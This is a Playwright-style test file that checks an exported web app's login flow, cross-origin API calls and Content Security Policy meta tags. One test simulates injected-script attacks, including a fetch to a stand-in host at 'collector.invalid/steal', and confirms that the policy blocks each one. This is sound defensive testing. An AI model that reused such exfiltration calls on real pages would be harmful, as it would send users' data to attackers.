import { readdirSync, readFileSync } from 'node:fs';
import path from 'node:path';

import { contentSecurityPolicy } from '@/util/contentPolicy';

import { apiUrl, DEMO, openApp } from './harness';
import { BUILD_DIR_KEY } from './harness/runSettings';

const POLICY_META = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"\/>/;

describe('the exported web app against the development service', () => {
  it('starts at / without a page error and hands a signed-out user to the login screen', async () => {
    const app = await openApp('/');

    await app.page.waitForURL((url) => url.pathname === '/login');
    await app.page.getByPlaceholder('98XXXXXXXX').waitFor();

    expect(app.errors).toEqual([]);
    expect(app.httpErrors).toEqual([]);
    expect(app.dialogs).toEqual([]);
  });

  it('is built for the harness service, which answers the browser across origins', async () => {
    const app = await openApp('/login');
    const api = apiUrl();

    // A stale or misdirected build would carry another service address.
    const scripts = await app.page.$$eval('script[src]', (nodes) => nodes.map((n) => (n as HTMLScriptElement).src));
    const bundles = await Promise.all(scripts.map(async (src) => (await app.page.request.get(src)).text()));
    expect(bundles.some((code) => code.includes(api))).toBe(true);

    // The app's own headers force a CORS preflight from the web origin.
    // Passed as text so the test transform leaves the in-page code alone.
    const reply = await app.page.evaluate(`(async () => {
      const post = (path, body) => fetch(${JSON.stringify(api)} + path, {
        method: 'POST',
        headers: { 'Content-Type': 'application/json', 'X-App-Build': '2' },
        body: JSON.stringify(body),
      });
      const sent = await post('/auth/send-otp', { phone: ${JSON.stringify(DEMO.advocatePhone)} });
      const res = await post('/auth/verify-otp', { phone: ${JSON.stringify(DEMO.advocatePhone)}, otp: ${JSON.stringify(DEMO.otp)} });
      const body = await res.json();
      return { sent: sent.status, status: res.status, role: body.user && body.user.role, hasToken: typeof body.token === 'string' && body.token.length > 0 };
    })()`);
    expect(reply).toEqual({ sent: 200, status: 200, role: 'lawyer', hasToken: true });
  });

  it('every exported page carries the same policy, ahead of its first style and script', () => {
    const buildDir = process.env[BUILD_DIR_KEY] ?? '';
    const pages = readdirSync(buildDir, { recursive: true, encoding: 'utf8' }).filter((file) => file.endsWith('.html'));
    expect(pages).toEqual(expect.arrayContaining(['login.html', '+not-found.html', path.join('case', '[id].html')]));
    const policy = contentSecurityPolicy(new URL(apiUrl()).origin);
    const wrong = pages.filter((page) => {
      const html = readFileSync(path.join(buildDir, page), 'utf8');
      const head = html.slice(0, html.indexOf('</head>'));
      const at = head.search(POLICY_META);
      const first = Math.min(...['<style', '<script', '<link'].map((tag) => head.indexOf(tag)).filter((i) => i >= 0));
      return POLICY_META.exec(head)?.[1].replace(/&#x27;/g, "'") !== policy || at > first;
    });
    expect(wrong).toEqual([]);
  });

  it.each(['/login', '/dashboard', '/case/7', '/no-such-page'])('%s carries the Content Security Policy first in its head, and the page enforces it', async (route) => {
    const app = await openApp(route);
    const api = new URL(apiUrl()).origin;
    const html = await (await app.page.request.get(route)).text();
    const head = html.slice(0, html.indexOf('</head>'));
    const meta = POLICY_META.exec(head);
    expect(meta?.[1].replace(/&#x27;/g, "'")).toBe(contentSecurityPolicy(api));
    // Ahead of every style and script, which it could not cover otherwise.
    expect(head.indexOf('<meta http-equiv="Content-Security-Policy"')).toBeLessThan(Math.min(head.indexOf('<style'), html.indexOf('<script')));

    // What an injected script would try: inline code, eval, a script from elsewhere, a call elsewhere.
    const tried = await app.page.evaluate(`(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran = true';
      document.head.appendChild(inline);
      // A string timer compiles in the page itself (DevTools' own evaluation is never refused).
      setTimeout('window.__evaluated = true', 0);
      await new Promise((resolve) => setTimeout(resolve, 50));
      const evaluated = window.__evaluated === true;
      const foreign = await new Promise((resolve) => {
        const s = document.createElement('script');
        s.src = 'https://scripts.invalid/x.js';
        s.onload = () => resolve(true);
        s.onerror = () => resolve(false);
        document.head.appendChild(s);
      });
      const called = await fetch('https://collector.invalid/steal').then(() => true, () => false);
      return { inline: window.__ran === true, evaluated, foreign, called };
    })()`);
    expect(tried).toEqual({ inline: false, evaluated: false, foreign: false, called: false });
    // The page reports each refusal a moment after it happened.
    const reported = () => app.policyViolations.join('\n');
    for (let i = 0; i < 50 && !/connect-src refused https:\/\/collector\.invalid/.test(reported()); i++) await app.page.waitForTimeout(100);
    expect(reported()).toMatch(/script-src-elem refused inline/);
    expect(reported()).toMatch(/script-src refused eval/);
    expect(reported()).toMatch(/script-src-elem refused https:\/\/scripts\.invalid\/x\.js/);
    expect(reported()).toMatch(/connect-src refused https:\/\/collector\.invalid/);
    // Refused as they should be; nothing else was, which the harness checks after every flow.
    app.policyViolations.length = 0;
  });

  it.each([
    // Signed out, a case address leads to the login like any other screen of a group.
    ['/login', '/login', 'Continue with Google'],
    ['/case/7', '/login', 'Continue with Google'],
    ['/no-such-page', '/no-such-page', 'Page not found'],
  ])('opens %s straight from the address bar: %s shows "%s" without a page error', async (route, landed, text) => {
    const app = await openApp(route);
    await app.page.waitForURL((url) => url.pathname === landed);
    await app.page.getByText(text, { exact: true }).first().waitFor();
    expect(app.errors).toEqual([]);
  });
});
